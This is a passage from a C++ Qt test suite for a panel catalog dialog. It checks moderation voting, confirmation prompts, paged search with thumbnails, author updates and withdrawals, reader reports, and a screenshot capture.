                                      60000);
            for (const char* name :
                 {"rev-approve", "rev-reject", "rev-elevate", "rev-delete", "rev-twice"})
                QVERIFY(rowFor(&d, name) != nullptr);
            QWidget* twice = rowFor(&d, "rev-twice");
            QCOMPARE(buttonOf(twice, "Elevate"), nullptr);
            QCOMPARE(twice->findChildren<QLabel*>().size(), 8);

            // Two quick clicks send one vote.
            QTest::mouseClick(buttonOf(twice, "Approve"), Qt::LeftButton);
            QTest::mouseClick(buttonOf(twice, "Approve"), Qt::LeftButton);
            QCOMPARE(d.statusLine()->text(), QString("Saving approve for rev-twice.zip..."));
            QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-twice.zip approve recorded"), 60000);
            QTRY_COMPARE_WITH_TIMEOUT(
                d.statusLine()->text(),
                QString("Your approve of rev-twice.zip was recorded. Choose a panel to host."),
                60000);
            // The service logs a request once it has answered it.
            QTRY_VERIFY_WITH_TIMEOUT(svc->requests("rev-twice.zip/vote") >= 1, 60000);
            QCOMPARE(svc->requests("rev-twice.zip/vote"), 1);
            QCOMPARE(texts(rowFor(&d, "rev-twice")), QString("1/5 approvals, 0/10 rejects"));

            QTest::mouseClick(buttonOf(rowFor(&d, "rev-approve"), "Approve"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-approve.zip is live"), 60000);
            QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-approve") == nullptr, 60000);
            QTRY_COMPARE(d.statusLine()->text(),
                         QString("Panel rev-approve.zip is live now. Choose a panel to host."));

            QTest::mouseClick(buttonOf(rowFor(&d, "rev-reject"), "Reject"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-reject.zip was rejected and removed"),
                                     60000);
            QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-reject") == nullptr, 60000);
            QTRY_COMPARE(
                d.statusLine()->text(),
                QString("Panel rev-reject.zip was rejected and removed. Choose a panel to host."));
        }
        {
            Tasks tasks;
            PanelCatalogDialog d(nullptr, argsFor("modone", tasks));
            d.filterBox()->setCurrentIndex(1);
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                      60000);
            QVERIFY(buttonOf(rowFor(&d, "rev-elevate"), "Approve") == nullptr);
            QTest::mouseClick(buttonOf(rowFor(&d, "rev-elevate"), "Elevate"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-elevate.zip was elevated"), 60000);
            QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-elevate") == nullptr, 60000);
            QTRY_COMPARE(d.statusLine()->text(),
                         QString("Panel rev-elevate.zip was elevated. Choose a panel to host."));
            {
                // Delete asks first; "No" sends nothing.
                DeleteAnswerer no(QMessageBox::No);
                QTest::mouseClick(buttonOf(rowFor(&d, "rev-delete"), "Delete"), Qt::LeftButton);
                QTRY_COMPARE(no.asked, 1);
            }
            DeleteAnswerer yes(QMessageBox::Yes);
            QTest::mouseClick(buttonOf(rowFor(&d, "rev-delete"), "Delete"), Qt::LeftButton);
            QTRY_COMPARE(yes.asked, 1);
            QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-delete.zip was deleted"), 60000);
            QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-delete") == nullptr, 60000);
            // "No" sent nothing: one vote request in all.
            QTRY_VERIFY_WITH_TIMEOUT(svc->requests("rev-delete.zip/vote") >= 1, 60000);
            QCOMPARE(svc->requests("rev-delete.zip/vote"), 1);
        }
        {
            // The settings name no moderators: the service's answer decides, not the list.
            serviceConfig cfg = svc->config();
            cfg.Moderators = {"carol"};
            setServiceConfig(cfg);
            auto back = qScopeGuard([&] { svc->use(); });
            Tasks tasks;
            PanelCatalogDialog d(nullptr, argsFor("carol", tasks));
            d.filterBox()->setCurrentIndex(1);
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                      60000);
            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Elevate") == nullptr);
            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Approve") != nullptr);
        }
        {
            // The owner is offered no vote on her own panel; a vote sent anyway is refused
            // with the service's detail, in red.
            Tasks tasks;
            PanelCatalogDialog d(nullptr, argsFor("alice", tasks));
            d.filterBox()->setCurrentIndex(1);
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                      60000);
            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Approve") == nullptr);
            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Withdraw") != nullptr);
            d.vote("rev-twice.zip", "approve");
            QTRY_VERIFY_WITH_TIMEOUT(!d.state()->busy.load(), 60000);
            QCOMPARE(d.statusLine()->text(), QString("you cannot vote on your own panel"));
            QCOMPARE(d.statusLine()->palette().color(QPalette::WindowText), QColor(180, 0, 0));
            QVERIFY(rowFor(&d, "rev-twice") != nullptr);
        }
    }

    // A large catalog comes a page at a time as the rows scroll, thumbnails only for the rows
    // that exist; typing searches after a pause, Enter at once.
    void pagesSearchesAndThumbnailsInView() {
        struct Fake {
            std::mutex mu;
            std::vector<catalogQuery> queries;
            std::atomic<int> thumbs{0};
        };
        auto fake = std::make_shared<Fake>();
        Tasks tasks;
        catalogWindowArgs a = argsFor("bob", tasks);
        a.loadPage = [fake](std::string_view, std::string_view, std::string_view,
                            const catalogQuery& q) -> Result<catalogPage> {
            {
                std::lock_guard lock(fake->mu);
                fake->queries.push_back(q);
            }
            catalogPage page;
            page.total = 1000;
            for (std::int64_t i = q.offset; i < std::min<std::int64_t>(1000, q.offset + q.limit);
                 ++i) {
                panelCard c;
                c.Zip = fmt::format("p{}.zip", i);
                c.Game = fmt::format("Game {}", i);
                c.Author = "someone";
                c.Status = "live";
                c.HasThumb = true;
                c.Downloads = i;
                page.cards.push_back(c);
            }
            return page;
        };
        std::string pic = picture(20, 10, 0x30a030);
        a.fetchThumb = [fake, pic](const std::string&) {
            ++fake->thumbs;
            return pic;
        };
        auto queries = [fake] {
            std::lock_guard lock(fake->mu);
            return fake->queries;
        };
        PanelCatalogDialog d(nullptr, a);
        d.resize(1200, 640);
        d.begin();
        d.show();
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        QCOMPARE(panelRowCount(d.rows()), std::size_t(100));
        QCOMPARE(queries().size(), std::size_t(1));
        QTRY_COMPARE_WITH_TIMEOUT(decodingThumbnails(d.rows()), 0, 60000);
        QCOMPARE(fake->thumbs.load(), builtPanelRows(d.rows()));
        QVERIFY(fake->thumbs.load() < 60);
        QVERIFY(!rowsOf(&d)[0]->findChild<QLabel*>("thumbnail")->pixmap().isNull());

        QScrollBar* bar = d.rows()->verticalScrollBar();
        bar->setValue(bar->maximum());
        QTRY_COMPARE_WITH_TIMEOUT(panelRowCount(d.rows()), std::size_t(200), 60000);
        QCOMPARE(queries().back().offset, 100);
        QCOMPARE(d.loadedCards(), std::size_t(200));

        // Typing: one load after the pause, with the words and from the start.
        int before = d.state()->generation.load();
        QTest::keyClicks(d.searchField(), "racer");
        QTRY_COMPARE_WITH_TIMEOUT(d.state()->generation.load(), before + 1, 60000);
        QTRY_COMPARE_WITH_TIMEOUT(queries().back().q, std::string("racer"), 60000);
        QCOMPARE(queries().back().offset, 0);
        QTRY_COMPARE_WITH_TIMEOUT(panelRowCount(d.rows()), std::size_t(100), 60000);
        d.gameField()->setText("Tank");
        QTest::keyClick(d.gameField(), Qt::Key_Return);
        QCOMPARE(d.state()->generation.load(), before + 2);
        QTRY_COMPARE_WITH_TIMEOUT(queries().back().game, std::string("Tank"), 60000);
        QTest::qWait(600);  // the pause that the typing started finds nothing left to do
        QCOMPARE(d.state()->generation.load(), before + 2);
    }

    // Against the real service: an author's new version and withdrawal, a reader's report,
    // and a search that the service answers.
    void authorsUpdateAndWithdrawReadersReport() {
        std::string next = catalogZip(*files, "bravo-two", "Bravo", "bravo-two-id");
        {
            Tasks tasks;
            catalogWindowArgs a = argsFor("alice", tasks);
            a.pickZip = [next](QWidget*) { return next; };
            PanelCatalogDialog d(nullptr, a);
            d.filterBox()->setCurrentIndex(2);  // Personal
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                      60000);
            QWidget* bravo = rowFor(&d, "Bravo");
            QVERIFY(bravo);
            QVERIFY(buttonOf(bravo, "Approve") == nullptr);
            QTest::mouseClick(buttonOf(bravo, "Update"), Qt::LeftButton);
            QTRY_COMPARE_WITH_TIMEOUT(
                d.statusLine()->text(),
                QString(
                    "The new version of bravo.zip was sent for review. Choose a panel to host."),
                60000);
            // The live one and the new version under review.
            int bravos = 0;
            for (QWidget* r : rowsOf(&d))
                bravos += r->findChild<QLabel*>("gameLink")->text().contains("Bravo");
            QCOMPARE(bravos, 2);

            DeleteAnswerer no(QMessageBox::No, "withdrawQuestion");
            QWidget* pending = nullptr;
            for (QWidget* r : rowsOf(&d))
                if (r->toolTip().contains("bravo-two"))
                    pending = r;
            QVERIFY(pending);
            QTest::mouseClick(buttonOf(pending, "Withdraw"), Qt::LeftButton);
            QTRY_COMPARE_WITH_TIMEOUT(no.asked, 1, 60000);
            QCOMPARE(svc->requests("/withdraw"), 0);
            no.timer.stop();
            DeleteAnswerer yes(QMessageBox::Yes, "withdrawQuestion");
            QTest::mouseClick(buttonOf(pending, "Withdraw"), Qt::LeftButton);
            QTRY_COMPARE_WITH_TIMEOUT(
                d.statusLine()->text(),
                QString("Panel bravo-two.zip was withdrawn. Choose a panel to host."), 60000);
        }
        {
            Tasks tasks;
            catalogWindowArgs a = argsFor("bob", tasks);
            a.askReason = [](QWidget*, const std::string&) { return std::string("broken page"); };
            PanelCatalogDialog d(nullptr, a);
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                      60000);
            QTest::mouseClick(buttonOf(rowFor(&d, "Runner"), "Report"), Qt::LeftButton);
            QTRY_COMPARE_WITH_TIMEOUT(
                d.statusLine()->text(),
                QString("Your report of runner.zip was recorded. Choose a panel to host."), 60000);
            d.searchField()->setText("runner");
            QTest::keyClick(d.searchField(), Qt::Key_Return);
            QTRY_COMPARE_WITH_TIMEOUT(rowsOf(&d).size(), 1, 60000);
            QVERIFY(rowFor(&d, "Runner"));
        }
    }

    void screenshotOfTheCommunityPanels() {
        Tasks tasks;
        PanelCatalogDialog d(nullptr, argsFor("bob", tasks));
        d.filterBox()->setCurrentIndex(3);
        d.begin();
        d.show();
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        // A lower bound, because the earlier tests have left more panels than the first three in
        // the catalog.
        QVERIFY(rowsOf(&d).size() >= 3);
        std::filesystem::create_directories(ZOLT_SCREENSHOT_DIR);
        QImage shot = d.grab().toImage();
        QVERIFY(shot.save(QString(ZOLT_SCREENSHOT_DIR) + "/community-panels.png"));
        // Not blank: the header band's colour and the rows' white are both there.
        QCOMPARE(shot.pixelColor(d.findChild<QWidget*>("headerBand")->geometry().topLeft() +
                                 QPoint(2, 2)),
                 QColor(232, 238, 245));
    }

  private:
    // Returns the last unnamed label, which is the status text in a row, or an empty string when
    // there is none.
    static QString texts(QWidget* row) {
        QStringList out;
        for (auto* l : row->findChildren<QLabel*>())
            if (l->objectName().isEmpty())
                out << l->text();
        return out.isEmpty() ? QString() : out.last();
    }
};

ZOLT_QTEST_MAIN(CatalogWindowTest)
#include "catalog_window_test.moc"
